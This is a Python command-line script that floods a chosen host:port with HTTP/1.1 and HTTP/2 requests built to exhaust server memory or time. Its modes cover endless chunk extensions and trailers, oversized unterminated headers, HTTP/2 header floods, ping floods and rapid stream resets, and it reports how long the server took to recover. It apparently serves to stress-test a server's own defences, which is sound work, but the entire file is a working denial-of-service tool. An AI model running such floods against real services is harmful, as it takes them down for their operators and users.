#!/usr/bin/env python3
"""Floods one listener with requests built to cost it memory or time.

    flood.py <kind> <host:port> [connections]

kinds: chunk-ext (endless chunk extension), trailers (endless trailers),
fields (1 MiB head of empty fields), head (a head of 95 fields of 10 KB that
never ends), big-trailers (the same as trailers of a chunked body), h2-headers (100 streams per connection
whose headers never end), h2-ping (pings only), h2-reset (streams opened and
reset at once). Prints how long the server took to be done with them.
"""
import socket
import ssl
import sys
import time

kind, addr = sys.argv[1], sys.argv[2]
conns = int(sys.argv[3]) if len(sys.argv) > 3 else 200
host, port = addr.rsplit(":", 1)
port = int(port)
MiB = 1 << 20


def tcp():
    s = socket.create_connection((host, port))
    s.settimeout(10)
    return s


def h1(head, body_piece, total):
    """Sends head, then body_piece repeatedly up to total bytes, on every
    connection in turn; returns the seconds until all were closed."""
    socks = [tcp() for _ in range(conns)]
    start = time.monotonic()
    for s in socks:
        s.sendall(head)
    sent = [0] * len(socks)
    alive = set(range(len(socks)))
    while alive:
        for i in list(alive):
            if sent[i] >= total:
                alive.discard(i)
                continue
            try:
                socks[i].sendall(body_piece)
                sent[i] += len(body_piece)
            except OSError:
                alive.discard(i)
    # Every connection must end (answer and close) on its own.
    for s in socks:
        try:
            while s.recv(65536):
                pass
        except OSError:
            pass
        s.close()
    return time.monotonic() - start, sum(sent)


def frame(ftype, flags, stream, payload=b""):
    n = len(payload)
    return bytes([n >> 16 & 255, n >> 8 & 255, n & 255, ftype, flags]) + stream.to_bytes(4, "big") + payload


def hpack_int(v, prefix=7, first=0):
    m = (1 << prefix) - 1
    if v < m:
        return bytes([first | v])
    out = [first | m]
    v -= m
    while v >= 128:
        out.append(v & 127 | 128)
        v >>= 7
    out.append(v)
    return bytes(out)


def headers_block(path, extra=b""):
    b = b"\x82\x87\x04" + hpack_int(len(path)) + path + b"\x01\x01x"
    if extra:
        b += b"\x00" + hpack_int(5) + b"x-big" + hpack_int(len(extra)) + extra
    return b


def h2conn():
    ctx = ssl.create_default_context()
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE
    ctx.set_alpn_protocols(["h2"])
    s = ctx.wrap_socket(tcp(), server_hostname="localhost")
    s.sendall(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0))
    return s


def drain(socks, seconds):
    """Reads until every connection ended or `seconds` passed."""
    deadline = time.monotonic() + seconds
    for s in socks:
        s.settimeout(max(0.01, deadline - time.monotonic()))
        try:
            while s.recv(65536):
                pass
        except OSError:
            pass
        s.close()


start = time.monotonic()
if kind == "chunk-ext":
    took, sent = h1(b"POST / HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n1;e=", b"a" * 65536, 75 * MiB)
elif kind == "trailers":
    took, sent = h1(b"POST / HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n0\r\n", b"t: v\r\n" * 10000, 75 * MiB)
elif kind == "fields":
    took, sent = h1(b"GET / HTTP/1.1\r\nHost: x\r\n", b"a:\r\n" * 16384, MiB - 64)
elif kind == "head":
    took, sent = h1(b"GET / HTTP/1.1\r\nHost: x\r\n", b"X-Big: " + b"v" * 10000 + b"\r\n", 95 * 10009)
elif kind == "big-trailers":
    took, sent = h1(b"POST / HTTP/1.1\r\nHost: x\r\nTransfer-Encoding: chunked\r\n\r\n0\r\n",
                    b"X-Big: " + b"v" * 10000 + b"\r\n", 95 * 10009)
elif kind.startswith("h2-"):
    # Each connection floods as soon as it is up: set up all first, the
    # first ones would idle out (3 s) before their turn.
    socks = []
    sent = 0
    for _ in range(conns):
        try:
            s = h2conn()
            socks.append(s)
            if kind == "h2-headers":
                # 100 streams whose request never ends, ~15 KiB of headers each.
                for i in range(100):
                    data = frame(1, 4, 2 * i + 1, headers_block(b"/ready", b"v" * 15000))
                    s.sendall(data)
                    sent += len(data)
            elif kind == "h2-ping":
                data = frame(6, 0, 0, b"p" * 8) * 2000
                s.sendall(data)
                sent += len(data)
            elif kind == "h2-reset":
                data = b"".join(frame(1, 5, 2 * i + 1, headers_block(b"/ready")) +
                                frame(3, 0, 2 * i + 1, b"\0\0\0\x08") for i in range(1000))
                s.sendall(data)
                sent += len(data)
        except OSError:
            pass
    drain(socks, 10)
    took = time.monotonic() - start
else:
    sys.exit(f"unknown kind {kind}")
print(f"{kind}: {conns} connections, {sent / MiB:.1f} MiB sent, done after {took:.2f} s")
